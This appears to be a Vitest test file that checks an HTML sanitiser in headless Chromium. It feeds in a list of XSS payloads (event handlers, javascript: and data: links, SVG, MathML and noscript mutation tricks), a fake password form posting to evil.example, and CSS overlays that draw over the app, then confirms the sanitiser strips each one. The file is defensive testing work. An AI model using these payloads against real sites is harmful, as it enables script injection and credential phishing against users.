// The sanitiser of server HTML, run in Chromium (a test DOM parses HTML unlike a browser, so only a
// browser shows what really reaches the page): hostile HTML loses everything that runs, fakes a form or
// restyles the app, while ordinary rich text keeps its shape.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fileURLToPath } from 'node:url';
import { build } from 'vite';
import { chromium, type Browser, type Page } from 'playwright-core';
import { chromiumArgs, findChromium } from './chromium';

let browser: Browser;
let page: Page;

beforeAll(async () => {
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: {
        entry: fileURLToPath(new URL('../src/components/mp-html/sanitize.ts', import.meta.url)),
        formats: ['iife'],
        name: 'Sanitizer',
        fileName: 'sanitizer',
      },
    },
  });
  const chunk = (Array.isArray(out) ? out[0] : out) as { output: { code?: string }[] };
  const code = chunk.output[0].code ?? '';
  const exe = findChromium();
  if (!exe) throw new Error('Chromium not found: install it (Debian: apt-get install chromium) or set CHROMIUM_PATH');
  browser = await chromium.launch({ executablePath: exe, headless: true, args: chromiumArgs() });
  page = await browser.newPage();
  await page.setContent('<!doctype html><meta charset="utf-8"><body><div id="box"></div></body>');
  await page.addScriptTag({ content: code });
});

afterAll(async () => {
  await browser?.close();
});

/** Sanitises in the page, puts the result in the document and describes what is there. */
async function shown(html: string): Promise<{ tags: string[]; attrs: string[]; html: string }> {
  return page.evaluate((h) => {
    const w = window as unknown as { Sanitizer: { sanitizeHtml(s: string): string } };
    const box = document.getElementById('box')!;
    box.innerHTML = w.Sanitizer.sanitizeHtml(h);
    const all = [...box.querySelectorAll('*')];
    return {
      tags: all.map((e) => e.tagName.toLowerCase()),
      attrs: all.flatMap((e) => e.getAttributeNames().map((n) => `${n}=${e.getAttribute(n)}`)),
      html: box.innerHTML,
    };
  }, html);
}

const HIT = 'window.__hit=1';
const HOSTILE: [string, string][] = [
  ['event handlers', `<img src="x.png" onerror="${HIT}"><p onclick="${HIT}">hi</p><div onmouseover="${HIT}">d</div>`],
  ['a script', `<p>a</p><script>${HIT}</script>`],
  [
    'javascript: links',
    `<a href="javascript:${HIT}">go</a><a href=" JaVaScRiPt:${HIT}">go</a><a href="java&#x09;script:${HIT}">go</a>`,
  ],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>'],
  [
    'a fake password prompt',
    '<form action="https://evil.example/p"><input type="password" name="pw"><button>登录</button></form>',
  ],
  [
    'loose form controls',
    `<input value="x"><button onclick="${HIT}">ok</button><textarea>t</textarea><select><option>1</option></select>`,
  ],
  [
    'a style block and style sheet link',
    '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css"><p>text</p>',
  ],
  ['iframes', `<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>${HIT}</script>"></iframe>`],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  [
    'svg with a script and handlers',
    `<svg><script>${HIT}</script><a href="javascript:${HIT}"><text>x</text></a><animate onbegin="${HIT}" attributeName="x"/><set onbegin="${HIT}"/></svg>`,
  ],
  [
    'svg foreignObject',
    `<svg><foreignObject><iframe src="javascript:${HIT}"></iframe><form><input></form></foreignObject></svg>`,
  ],
  [
    'mathml mutation',
    `<math><mtext><table><mglyph><style><img src=x onerror="${HIT}"></style></mglyph></table></mtext></math>`,
  ],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=${HIT}>"></noscript>`],
  [
    'meta refresh and base',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
  ],
  ['a formaction', `<p><button formaction="javascript:${HIT}">x</button></p>`],
];

const BANNED = new Set([
  'script',
  'style',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'iframe',
  'object',
  'embed',
  'meta',
  'base',
  'link',
  'foreignobject',
  'animate',
  'set',
  'noscript',
]);

describe('sanitising server HTML in Chromium', () => {
  it.each(HOSTILE)('drops %s', async (_name, html) => {
    const r = await shown(html);
    expect(
      r.tags.filter((t) => BANNED.has(t)),
      r.html,
    ).toEqual([]);
    for (const a of r.attrs) {
      const [name, ...rest] = a.split('=');
      const value = rest.join('=').replace(/\s/g, '').toLowerCase();
      expect(name.startsWith('on'), a).toBe(false);
      if (/href|src|action|data/.test(name)) {
        expect(value.startsWith('javascript:'), a).toBe(false);
        expect(value.startsWith('data:text'), a).toBe(false);
      }
    }
  });

  it('runs none of it', async () => {
    for (const [, html] of HOSTILE) await shown(html);
    // a picture that fails after the hostile ones have had their chance proves the page has caught up
    await page.evaluate(
      () =>
        new Promise<void>((done) => {
          const img = document.createElement('img');
          img.onerror = () => done();
          img.src = 'x-missing.png';
          document.body.appendChild(img);
        }),
    );
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
  });

  const OVERLAY = 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff';
  it.each([
    ['a fixed overlay over the app', `<div style="${OVERLAY}">中奖了</div>`],
    ['the same, loud and escaped', `<div style="POSITION : FIXED !important; posit\\69on:fixed; z-index:9999">x</div>`],
    ['one hidden behind a comment', '<p style="color:red;/*;*/position:fixed;inset:0">x</p>'],
    ['moves, transforms and sizes', '<p style="transform:scale(40);margin-top:-500px;position:absolute;top:0">x</p>'],
    ['a picture stretched over the page', `<img src="https://cdn.example/a.png" style="${OVERLAY}">`],
    ['colours that fetch or compute', '<p style="color:var(--x);background-color:url(https://evil.example/p)">x</p>'],
    ['a giant font', '<p style="font-size:900px">x</p>'],
    ['the app’s own overlay classes', '<div class="van-overlay van-popup van-popup--center">x</div>'],
  ])('drops what would draw over the app: %s', async (_name, html) => {
    const placed = await page.evaluate((h) => {
      const w = window as unknown as { Sanitizer: { sanitizeHtml(s: string): string } };
      const style = document.createElement('style');
      style.textContent = '.van-overlay{position:fixed;inset:0;z-index:2000}';
      document.head.appendChild(style);
      const box = document.getElementById('box')!;
      box.innerHTML = w.Sanitizer.sanitizeHtml(h);
      const out = [...box.querySelectorAll('*')].map((e) => {
        const c = getComputedStyle(e);
        return { position: c.position, z: c.zIndex, transform: c.transform, size: c.fontSize, mt: c.marginTop };
      });
      style.remove();
      return { out, html: box.innerHTML };
    }, html);
    expect(placed.out.length, placed.html).toBeGreaterThan(0);
    for (const s of placed.out) {
      expect(s, placed.html).toMatchObject({ position: 'static', z: 'auto', transform: 'none' });
      expect(parseFloat(s.mt), placed.html).toBeGreaterThanOrEqual(0);
      expect(parseFloat(s.size), placed.html).toBeLessThanOrEqual(48);
    }
    expect(placed.html).not.toMatch(/class=|position|z-index|transform|var\(|url\(/i);
  });

  it('keeps the inline styles of rich text: colour, background, alignment, weight, size, decoration', async () => {
    const r = await shown(
      '<p style="text-align:center;color:#e4393c">红字</p>' +
        '<span style="background-color: rgb(255, 240, 0); font-weight: bold; font-style: italic">高亮</span>' +
        '<span style="font-size:18px;text-decoration:underline;position:fixed">大号</span>',
    );
    expect(r.attrs).toEqual([
      'style=text-align: center; color: #e4393c',
      'style=background-color: rgb(255, 240, 0); font-weight: bold; font-style: italic',
      'style=font-size: 18px; text-decoration: underline',
    ]);
  });

  it('keeps ordinary rich text: headings, paragraphs, pictures, links and lists', async () => {
    const r = await shown(
      '<h3>会员须知</h3><p>第一段<strong>加粗</strong><br>换行</p>' +
        '<p><img src="https://cdn.example/a.png" alt="图" style="width:100%"></p>' +
        '<a href="https://example.com/x">外链</a><a href="pages_vip/vip/info?id=3">会员</a>' +
        '<ul><li>一</li><li>二</li></ul><ol><li>三</li></ol><table><tr><td>格</td></tr></table>',
    );
    expect(r.tags).toEqual(
      expect.arrayContaining(['h3', 'p', 'strong', 'br', 'img', 'a', 'ul', 'ol', 'li', 'table', 'td']),
    );
    expect(r.attrs).toContain('src=https://cdn.example/a.png');
    // an outside link opens beside the app; an app route stays a plain route
    expect(r.html).toContain('<a href="https://example.com/x" target="_blank" rel="noopener noreferrer">外链</a>');
    expect(r.html).toContain('<a href="pages_vip/vip/info?id=3">会员</a>');
  });
});
